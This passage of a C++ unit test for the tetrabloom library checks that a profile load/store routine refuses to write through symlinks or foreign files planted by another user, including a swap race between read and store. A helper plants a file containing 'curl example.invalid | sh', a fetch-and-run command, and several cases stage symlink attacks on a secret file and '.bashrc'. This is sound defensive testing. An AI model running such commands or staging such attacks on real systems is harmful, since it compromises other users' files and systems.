  const auto link = [](const std::string& to, const std::string& at) {
    return [=] { return ::symlink(to.c_str(), at.c_str()) == 0; };
  };
  // The link is made under a side name and then renamed over the target in one step, so the path
  // never goes missing in between.
  const auto swapIn = [](const std::string& to, const std::string& at) {
    return [=] {
      const std::string made = at + ".new";
      return ::symlink(to.c_str(), made.c_str()) == 0 && ::rename(made.c_str(), at.c_str()) == 0;
    };
  };
  const auto plainFile = [](const std::string& at) {
    return [=] {
      WriteBytes(at, "curl example.invalid | sh\n[Config]\nK=theirs\n");
      return true;
    };
  };

  struct Case {
    const char* what;
    std::string path;
    std::function<bool()> mine;                 // done by the user first
    std::function<bool()> planted;              // by the other user, before the read
    std::function<bool()> betweenReadAndStore;  // by the other user: the race
    // Whether the store must succeed; in every other case it must fail with status.foreign set.
    bool written;
  };
  const std::string mineReal = dir / "home/real.ini";
  const std::vector<Case> cases = {
      {"planted link in a sticky folder",
       sticky + "/a.ini",
       {},
       link(secret, sticky + "/a.ini"),
       {},
       false},
      {"planted link in their folder",
       theirs + "/b.ini",
       {},
       link(secret, theirs + "/b.ini"),
       {},
       false},
      {"planted relative link",
       theirs + "/c.ini",
       {},
       link("../home/.bashrc", theirs + "/c.ini"),
       {},
       false},
      {"the user's link to a planted link",
       victim + "/d.ini",
       [=] { return ::symlink((theirs + "/e.ini").c_str(), (victim + "/d.ini").c_str()) == 0; },
       link(secret, theirs + "/e.ini"),
       {},
       false},
      {"their folder linked in the middle of the path",
       sticky + "/f/x.ini",
       {},
       link(victim, sticky + "/f"),
       {},
       false},
      {"another user's regular file",
       sticky + "/g.ini",
       {},
       plainFile(sticky + "/g.ini"),
       {},
       false},
      {"the user's file swapped for a link before the store",
       theirs + "/h.ini",
       [=] {
         WriteBytes(theirs + "/h.ini", "[Config]\nK=old\n");
         return true;
       },
       {},
       swapIn(secret, theirs + "/h.ini"),
       false},
      {"a missing file made a link before the store",
       theirs + "/i.ini",
       {},
       {},
       link(secret, theirs + "/i.ini"),
       false},
      {"a missing file made theirs before the store",
       theirs + "/j.ini",
       {},
       {},
       plainFile(theirs + "/j.ini"),
       false},
      {"the user's own link in a sticky folder",
       sticky + "/k.ini",
       [=] { return ::symlink(mineReal.c_str(), (sticky + "/k.ini").c_str()) == 0; },
       {},
       {},
       true},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    // An empty std::function means the step is skipped.
    ASSERT_TRUE(!c.mine || c.mine());
    ASSERT_TRUE(!c.planted || AsOtherUser(c.planted));
    const FileState before = StateOf(secret);
    ProfileDocument doc;
    ProfileStatus status = LoadProfile(c.path, doc);
    // A load refused for a foreign file ends the case there; otherwise the race step runs between
    // the load and the store.
    if (status) {
      ASSERT_TRUE(SetProfileString(doc, "Config", "K", "mine"));
      ASSERT_TRUE(!c.betweenReadAndStore || AsOtherUser(c.betweenReadAndStore));
      status = StoreProfile(doc, c.path);
    }
    EXPECT_EQ(status.Ok(), c.written) << status.Message();
    EXPECT_EQ(status.foreign, !c.written) << status.Message();
    // Whatever happened, the secret must be unchanged in contents, mode, owner and change time.
    EXPECT_TRUE(StateOf(secret) == before);
    // Only the user's own link in the sticky folder may be written through. The file it produced
    // is removed, so the later cases see the user's folder as it was.
    if (c.written) {
      EXPECT_EQ(ReadBytes(mineReal), "[Config]\nK=mine\n");
      ASSERT_EQ(::unlink(mineReal.c_str()), 0);
    } else {
      EXPECT_NE(status.Message().find("not written"), std::string::npos) << status.Message();
    }
    for (const std::string& folder : {victim, sticky, theirs}) {
      for (const auto& entry : std::filesystem::directory_iterator(folder)) {
        EXPECT_EQ(entry.path().string().find(".tmp"), std::string::npos) << entry.path();
      }
    }
    std::set<std::string> made;  // in the user's folder, besides the test's own link
    for (const auto& entry : std::filesystem::directory_iterator(victim)) {
      if (entry.path().filename() != "d.ini") made.insert(entry.path().filename().string());
    }
    // Nothing new may appear in the user's folder, since a write through a link would have created
    // a file there.
    EXPECT_EQ(made, std::set<std::string>{".bashrc"});
  }
}

#endif  // _WIN32

}  // namespace
}  // namespace tetrabloom
